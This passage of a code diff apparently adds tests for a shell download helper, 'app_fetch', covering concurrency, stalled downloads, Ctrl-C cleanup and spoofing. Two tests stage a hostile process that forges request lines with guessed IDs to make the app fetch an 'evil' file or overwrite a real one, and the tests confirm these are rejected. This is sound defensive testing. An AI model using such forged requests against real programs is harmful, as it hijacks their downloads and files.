+        `printf 'app_fetch 1-1 %s %s\\n' ${base}/file/guessed guessed.bin`,
+        `printf 'app_fetch %s-1 %s %s\\n' $$ ${base}/file/pid pid.bin`,
+      ];
+      shell.type(
+        `(sleep 0.5; ${spoofs.join('; ')}; echo SPOOFED) & app_fetch ${base}/hold/real real.bin; echo "REAL-$?"\r`,
+      );
+      await waitFor(() => holds.has('real'), 'the genuine download to start');
+      await shell.shows('SPOOFED');
+      expect(requested).toEqual(['/hold/real']);
+      expect(shell.terminal.text).not.toMatch(/REAL-\d/);
+      holds.get('real')!();
+      await shell.shows('REAL-0');
+      expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
+      expect(requested).toEqual(['/hold/real']);
+      for (const name of ['evil.bin', 'guessed.bin', 'pid.bin'])
+        expect(existsSync(join(root, name))).toBe(false);
+    });
 
-    holds.get('two')!();
-    await waitFor(() => shell.lock.downloads === 1, 'the second download to end');
-    expect(saved('two.bin').equals(bodyOf('two'))).toBe(true);
-    await pollsPass(shell);
-    // The first download still runs: neither command has returned.
-    expect(existsSync(lockFile)).toBe(true);
-    expect(shell.terminal.text).not.toContain('TWO-42');
+    it('a program of the same shell that prints a request the moment a lock appears gets nothing', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      const claimer =
+        `(while ! ls files | grep -q fetch_lock; do :; done; ` +
+        `printf 'app_fetch %s %s\\n' ${base}/file/evil real.bin; printf 'app_fetch 1-2 %s %s\\n' ${base}/file/evil real.bin) & `;
+      expect(await shell.run(`${claimer}app_fetch ${base}/file/real real.bin; wait`, 'CLAIMED')).toBe(0);
+      expect(saved('real.bin').equals(bodyOf('real'))).toBe(true);
+      expect(requested).toEqual(['/file/real']);
+    });
 
-    holds.get('one')!();
-    await shell.shows('BOTH-42');
-    expect(shell.terminal.text).toContain('TWO-42');
-    expect(saved('one.bin').equals(bodyOf('one'))).toBe(true);
-    expect(existsSync(lockFile)).toBe(false);
-  });
-});
+    it('twenty at once: each downloads its own file and returns with status 0', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      const status = await shell.run(
+        `for i in $(seq 20); do app_fetch ${base}/file/n$i n$i.bin & done; wait; ls n*.bin | wc -l | tr -d ' '`,
+        'TWENTY',
+      );
+      expect(status).toBe(0);
+      for (let i = 1; i <= 20; i++) expect(saved(`n${i}.bin`).equals(bodyOf(`n${i}`))).toBe(true);
+      expect(requested.sort()).toEqual(Array.from({ length: 20 }, (_, i) => `/file/n${i + 1}`).sort());
+      expect(locksLeft()).toEqual([]);
+    });
+
+    it('a stalled download blocks no later one, and is given up after the idle time', async () => {
+      const shell = startShell({ idleMs: 1500 });
+      await shell.shows('$ ');
+      // (mksh's own background subshell does not go on after its command here: a child shell runs it.)
+      shell.type(`sh -c 'app_fetch ${base}/stall/stuck stuck.bin; echo $? > stuck.status' &\r`);
+      await waitFor(() => requested.includes('/stall/stuck'), 'the stalled download to start');
+      expect(await shell.run(`app_fetch ${base}/file/later later.bin`, 'LATER')).toBe(0);
+      expect(saved('later.bin').equals(bodyOf('later'))).toBe(true);
+      expect(existsSync(join(root, 'stuck.status'))).toBe(false);
+      await waitFor(() => existsSync(join(root, 'stuck.status')), 'the stalled command to end');
+      await waitFor(() => readFileSync(join(root, 'stuck.status'), 'utf8') === '1\n', 'its status');
+      expect(shell.terminal.text).toContain(red('app_fetch: download failed: no data for 1.5 s; given up'));
+      expect(existsSync(join(root, 'stuck.bin'))).toBe(false);
+      expect(locksLeft()).toEqual([]);
+    });
+
+    it('Ctrl-C stops the command and its download; the partial file is removed', async () => {
+      const shell = startShell();
+      await shell.shows('$ ');
+      shell.type(`app_fetch ${base}/hold/cancelled cancelled.bin; echo "CANCEL-$?"\r`);
+      await waitFor(
+        () => holds.has('cancelled') && existsSync(join(root, 'cancelled.bin')),
+        'the download to start',
+      );
+      shell.type('\x03');
+      await waitFor(() => closed.includes('cancelled'), 'the app to drop the connection');
+      await waitFor(() => !existsSync(join(root, 'cancelled.bin')), 'the partial file to go');
+      expect(locksLeft()).toEqual([]);
+      // bash runs the `echo` after an interrupted command only in a script; the prompt shows.
+      expect(shell.terminal.text).not.toContain('CANCEL-0');
+    });
+  },
+);
